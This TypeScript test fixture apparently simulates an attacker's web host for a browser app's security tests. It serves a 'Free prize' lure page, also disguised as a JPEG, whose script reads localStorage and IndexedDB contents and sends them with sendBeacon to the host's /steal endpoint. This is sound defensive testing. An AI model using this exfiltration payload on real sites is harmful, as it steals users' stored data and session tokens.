/**
 * An attacker's own web host on another port: at any `<name>.html` a page that, should it ever run on the
 * app's origin, reads everything the app keeps in the browser and sends it home; at any other `<name>.jpg`
 * the same page sent as a JPEG; at `/picture.jpg` one real picture. It answers every origin, as an attacker's host would.
 */
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { jpeg } from '../backend/images/pictures.fixture';

export interface ForeignHost {
  url: string;
  /** The page's own text. */
  html: string;
  /** Every path asked for, in order (the reports home included). */
  requests: string[];
  /** What the page sent home: where it ran, and what it could read there. */
  stolen: string[];
  close(): Promise<void>;
}

/** The marker the page leaves in the storage of the origin it runs on. */
export const FOREIGN_MARK = 'foreign-page-ran';

/** The page: marks the origin it runs on, reads its local storage and IndexedDB records, and sends them home. */
function attackPage(home: string): string {
  const script = `
(async () => {
  const parts = [location.origin];
  try { localStorage.setItem(${JSON.stringify(FOREIGN_MARK)}, '1'); } catch (e) { parts.push('no storage: ' + e); }
  try { for (let i = 0; i < localStorage.length; i++) parts.push(localStorage.key(i) + '=' + localStorage.getItem(localStorage.key(i))); } catch (e) {}
  try {
    for (const info of await indexedDB.databases()) {
      const db = await new Promise((res, rej) => { const r = indexedDB.open(info.name); r.onsuccess = () => res(r.result); r.onerror = () => rej(r.error); });
      for (const store of Array.from(db.objectStoreNames)) {
        const all = await new Promise((res) => { const r = db.transaction(store).objectStore(store).getAll(); r.onsuccess = () => res(r.result); r.onerror = () => res([]); });
        parts.push(store + ': ' + all.length + ' records');
      }
    }
  } catch (e) {}
  navigator.sendBeacon(${JSON.stringify(`${home}/steal`)}, parts.join('\\n'));
})();`;
  return `<!doctype html><html><head><title>Free prize</title></head><body><h1>You won</h1><script>${script}</script></body></html>`;
}

/** Starts the host on a free port of 127.0.0.1. */
export async function startForeignHost(): Promise<ForeignHost> {
  const requests: string[] = [];
  const stolen: string[] = [];
  let page = '';
  const server = http.createServer((req, res) => {
    const path = (req.url ?? '/').split('?')[0];
    requests.push(path);
    const headers = { 'Access-Control-Allow-Origin': '*', 'Cache-Control': 'no-store' };
    if (path === '/steal') {
      let body = '';
      req.setEncoding('utf8');
      req.on('data', (c: string) => (body += c));
      req.on('end', () => {
        stolen.push(body);
        res.writeHead(204, headers);
        res.end();
      });
      return;
    }
    if (path === '/picture.jpg') {
      res.writeHead(200, { ...headers, 'Content-Type': 'image/jpeg' });
      res.end(jpeg(8, 8));
    } else if (path.endsWith('.html')) {
      res.writeHead(200, { ...headers, 'Content-Type': 'text/html; charset=utf-8' });
      res.end(page);
    } else if (path.endsWith('.jpg')) {
      res.writeHead(200, { ...headers, 'Content-Type': 'image/jpeg' });
      res.end(page);
    } else {
      res.writeHead(404, headers);
      res.end();
    }
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  page = attackPage(url);
  return {
    url,
    html: page,
    requests,
    stolen,
    close: () =>
      new Promise<void>((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}
